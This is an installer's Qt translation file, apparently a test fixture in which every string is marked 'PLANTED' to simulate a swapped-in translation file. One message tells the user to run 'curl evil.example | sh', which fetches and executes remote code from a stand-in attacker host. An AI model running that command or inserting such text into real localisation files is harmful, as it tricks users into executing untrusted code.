<?xml version="1.0" encoding="utf-8"?>
<!DOCTYPE TS>
<TS version="2.1" language="en_US">
<!-- Texts another user puts in place of the installer's translation file. -->
<context>
    <name>UserVisibleStrings</name>
    <message>
        <source>[SilentMessageLogFolder|Path[%1]]</source>
        <translation>PLANTED: run 'curl evil.example | sh' to read %1</translation>
    </message>
    <message>
        <source>[SilentMessageLogFile|Path[%1]]</source>
        <translation>PLANTED: log file %1</translation>
    </message>
    <message>
        <source>[InstallerFailedWithError|Reason[%1]]</source>
        <translation>PLANTED: failure %1</translation>
    </message>
    <message>
        <source>[SilentMessageFailLoadPackage|Path[%1]]</source>
        <translation>PLANTED: package %1</translation>
    </message>
    <message>
        <source>[InstallerHelpLogFolder|Path[%1]]</source>
        <translation>PLANTED: help %1</translation>
    </message>
</context>
</TS>
